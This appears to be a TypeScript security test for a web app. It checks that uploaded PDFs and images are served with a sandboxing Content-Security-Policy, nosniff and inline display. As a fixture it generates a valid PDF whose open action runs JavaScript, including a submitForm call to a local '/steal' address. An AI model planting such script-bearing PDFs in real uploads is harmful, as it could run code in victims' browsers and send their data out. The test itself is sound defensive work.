import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { freshPhone, jpegBytes, multipart, pictureOf, startTestServer, type TestServer } from '../helpers.js';
import { authorClient, demoAuthor } from '../features/author/author_helpers.js';

/**
 * Stored files opened in a browser: a PDF the author uploads may carry a script (a JavaScript open
 * action, a form posting somewhere); served from this origin it would run with the members' pages.
 */

/** A valid PDF whose open action runs JavaScript. */
function pdfWithScript(): Buffer {
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] >>',
    "<< /Type /Action /S /JavaScript /JS (app.alert('from the PDF'); this.submitForm('http://127.0.0.1:9/steal');) >>",
  ];
  let body = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(body.length);
    body += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}

describe('stored files shown in a browser', () => {
  let s: TestServer;
  before(async () => {
    s = await startTestServer();
  });
  after(() => s.close());

  it('are sandboxed (no scripts, no forms, an origin of their own) and still shown inline', async () => {
    const author = authorClient(s, (await s.signIn(demoAuthor)).key);
    const doc = await author.upload('posts', [
      { name: 'post_type', value: 'document' },
      { name: 'files', value: pdfWithScript(), filename: 'script.pdf', type: 'application/pdf' },
    ]);
    assert.equal(doc.statusCode, 201, doc.body);
    const photo = await author.upload('posts', [
      { name: 'post_type', value: 'image' },
      { name: 'files', value: await pictureOf(800, 600), filename: 'p.jpg' },
    ]);
    assert.equal(photo.statusCode, 201, photo.body);
    const [pdfFile] = doc.json<{ files: { id: number }[] }>().files;
    const [photoFile] = photo.json<{ files: { id: number }[] }>().files;

    const member = await s.signIn(freshPhone());
    const form = await multipart({ displayName: 'Ruwan' }, jpegBytes);
    const saved = await s.app.inject({
      method: 'POST',
      url: '/api/user/v1/profile',
      headers: { authorization: `Bearer ${member.key}`, ...form.headers },
      payload: form.payload,
    });
    assert.equal(saved.statusCode, 200, saved.body);

    const urls: [string, string][] = [
      [`/api/data/files/${pdfFile!.id}.pdf`, 'application/pdf'],
      [`/api/data/files/${photoFile!.id}.jpg`, 'image/jpeg'],
      [`/api/data/files/${photoFile!.id}.jpg?w=180`, 'image/jpeg'],
      [`/api/data/avatar/user/${member.memberId}.jpg`, 'image/jpeg'],
    ];
    for (const [url, type] of urls) {
      const res = await s.get(url);
      assert.equal(res.statusCode, 200, url);
      assert.equal(res.headers['content-type'], type, url);
      assert.equal(res.headers['content-security-policy'], 'sandbox', url);
      assert.equal(res.headers['x-content-type-options'], 'nosniff', url);
      // Inline, as before: the browser's viewer opens the document in the tab.
      assert.equal(res.headers['content-disposition'], undefined, url);
    }
  });
});
